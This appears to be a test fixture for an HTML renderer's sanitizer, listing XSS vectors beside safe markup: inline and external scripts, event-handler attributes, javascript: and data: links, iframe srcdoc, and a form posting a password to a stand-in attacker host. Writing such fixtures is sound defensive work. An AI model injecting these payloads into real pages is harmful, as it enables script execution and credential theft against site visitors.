// Article markup that tries every trick the renderer must defeat, beside content it must keep.
// Shared by the renderer's tests.
export const HOSTILE_MARKUP = [
  "<p>Safe paragraph with <strong>bold</strong> text &amp; an entity.</p>",
  "<script>window.__ran = 'inline'</script>",
  '<script src="https://evil.example/steal.js"></script>',
  "<p onclick=\"window.__ran = 'onclick'\" onmouseover=\"window.__ran = 'hover'\">Hover me</p>",
  '<img src="/images/safe.jpg" alt="Safe picture" onerror="window.__ran = \'onerror\'">',
  '<img src="x" onerror="window.__ran = \'broken\'">',
  "<a href=\"javascript:window.__ran = 'href'\">Script link</a>",
  '<a href="JaVaScRiPt:alert(1)">Mixed-case script link</a>',
  '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">Data link</a>',
  '<a href="/news/safe">Relative link</a>',
  '<iframe srcdoc="&lt;script&gt;parent.__ran = \'srcdoc\'&lt;/script&gt;" width="300"></iframe>',
  "<iframe src=\"javascript:parent.__ran = 'frame'\"></iframe>",
  '<svg onload="window.__ran = \'svg\'"><circle r="4"></circle></svg>',
  '<form action="https://evil.example/collect"><p>Enter your password</p></form>',
  '<video poster="javascript:alert(1)" src="data:video/mp4,AAAA"></video>',
  '<div xmlns:x="urn:x" x:onclick="alert(1)" title=\'quote " and &lt;tag&gt;\'>Quoted title</div>',
  "<p>Literal &lt;b&gt;not bold&lt;/b&gt; stays text</p>",
].join("\n");
